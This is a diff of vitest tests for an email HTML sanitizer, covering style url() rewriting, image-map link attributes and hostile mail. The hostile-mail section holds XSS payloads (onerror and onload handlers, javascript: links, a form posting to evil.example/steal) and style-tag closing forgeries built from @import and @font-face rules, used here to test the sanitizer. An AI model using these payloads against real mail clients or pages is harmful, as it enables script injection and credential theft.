@@ -1,4 +1,5 @@
 import { describe, expect, it } from 'vitest';
+import { buildMailDocument } from './mailDocument';
 import { LINK_REL, sanitizeMailHtml } from './sanitizeMailHtml';
 
 /** Parses the cleaned fragment the way the frame will show it. */
@@ -49,7 +50,6 @@ describe('sanitizeMailHtml: the blocking rules', () => {
 
   it.each<[string, string]>([
     ['data image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
-    ['relative style url', '<p style="background: url(images/bg.png)">x</p>'],
     ['data style url', '<p style="background-image:url(data:image/png;base64,AAAA)">x</p>'],
   ])('%s stays and is not counted', (_case, html) => {
     const { html: out, blocked } = sanitizeMailHtml(html, false);
@@ -68,6 +68,37 @@ describe('sanitizeMailHtml: the blocking rules', () => {
       expect(blocked).toBe(0);
       expect(out).toBe('<img alt="logo">');
     }
+  });
+
+  it.each<[string, string, string]>([
+    ['relative address', '<p style="background: url(images/bg.png)">x</p>', 'background: none'],
+    ['root-relative address', '<p style="background:url(\'/api/logout\') red">x</p>', 'background:none red'],
+    ['cid address', '<p style="background-image:url(cid:part1@example)">x</p>', 'background-image:none'],
+    [
+      'data address beside a relative one',
+      '<p style="background:url(data:image/png;base64,AAAA), url(x.png)">x</p>',
+      'background:url(data:image/png;base64,AAAA), none',
+    ],
+  ])('rewrites a style url( with a %s to none without counting it', (_case, html, style) => {
+    for (const allowed of [false, true]) {
+      const { html: out, blocked } = sanitizeMailHtml(html, allowed);
+      expect(blocked).toBe(0);
+      expect(parse(out).querySelector('p')?.getAttribute('style')).toBe(style);
+    }
+  });
+
+  it('drops the relative url( of a style block whatever the choice, counting only remote ones', () => {
+    const sheet = '.a { background: url(/api/logout) } .b { background: url(https://t.example/b.png) }';
+    const blocked = sanitizeMailHtml(`<style>${sheet}</style>`, false);
+    expect(parse(blocked.html).querySelector('style')?.textContent).toBe(
+      '.a { background: none } .b { background: none }',
+    );
+    expect(blocked.blocked).toBe(1);
+    const allowed = sanitizeMailHtml(`<style>${sheet}</style>`, true);
+    expect(parse(allowed.html).querySelector('style')?.textContent).toBe(
+      '.a { background: none } .b { background: url(https://t.example/b.png) }',
+    );
+    expect(allowed.blocked).toBe(0);
   });
 
   it('removes audio and video, which never load in the frame', () => {
@@ -141,6 +172,18 @@ describe('sanitizeMailHtml: the blocking rules', () => {
       expect(link.getAttribute('target')).toBe('_blank');
       expect(link.getAttribute('rel')).toBe('noopener noreferrer');
     }
+  });
+
+  it('gives image-map areas the same target and rel as links', () => {
+    const { html } = sanitizeMailHtml(
+      '<img src="data:image/png;base64,AAAA" usemap="#m"><map name="m">' +
+        '<area shape="rect" coords="0,0,10,10" href="https://sender.example/page" target="_self"></map>',
+      false,
+    );
+    const area = parse(html).querySelector('area');
+    expect(area?.getAttribute('href')).toBe('https://sender.example/page');
+    expect(area?.getAttribute('target')).toBe('_blank');
+    expect(area?.getAttribute('rel')).toBe(LINK_REL);
   });
 
   it('hands back the same result for the same pair, and a different one per imagesAllowed', () => {
@@ -231,6 +274,42 @@ describe('sanitizeMailHtml: hostile mail', () => {
       expect(attr.value).not.toMatch(/^\s*(javascript|vbscript|data:text\/html)/i);
     }
     expect(remoteTraces(out)).toEqual([]);
+  });
+
+  // A style block whose own rewriting (imports, remote fonts, url) would forge its closing tag.
+  const payloads: [string, string][] = [
+    ['image with a handler', '<img src=x onerror=alert(1)>'],
+    ['meta refresh', '<meta http-equiv=refresh content="0;url=https://evil.example/">'],
+    ['form', '<form action=https://evil.example/steal><input name=p><button>ok</button></form>'],
+    ['javascript link', '<a href="javascript:alert(1)">lien</a>'],
+    ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
+    ['svg with a handler', '<svg onload=alert(1)><circle r=5 /></svg>'],
+    ['base element', '<base href="https://evil.example/">'],
+    ['script', '<script>alert(1)</script>'],
+  ];
+  // Every "<" of the payload is hidden behind a rule that the rewrite removes.
+  const breakers: [string, string][] = [
+    ['import', '<@import;'],
+    ['import in capitals', '<@IMPORT "x.css";'],
+    ['import with an address', '<@import url(//evil.example/x.css) screen;'],
+    ['remote font face', '<@font-face{src:url(//evil.example/f.woff)}'],
+  ];
+  const mutations = breakers.flatMap(([breaker, hidden]) =>
+    payloads.map(([payload, markup]) => [
+      `${payload} after a forged end (${breaker})`,
+      `<style>${hidden}/style>${markup.replaceAll('<', hidden)}</style>`,
+    ]),
+  );
+
+  it.each(mutations)('%s stays text inside the frame', (_case, html) => {
+    for (const allowed of [false, true]) {
+      const { html: out } = sanitizeMailHtml(html, allowed);
+      // Read back exactly as the frame reads its document.
+      const frame = new DOMParser().parseFromString(buildMailDocument(out, allowed), 'text/html');
+      const elements = Array.from(frame.body.querySelectorAll('*')).map((el) => el.localName);
+      expect(elements.every((name) => name === 'style')).toBe(true);
+      expect(out).not.toMatch(/<\/style[^>]*>[^]*<\/style/i);
+    }
   });
 
   it('keeps the text of a removed button or form but nothing of a script', () => {
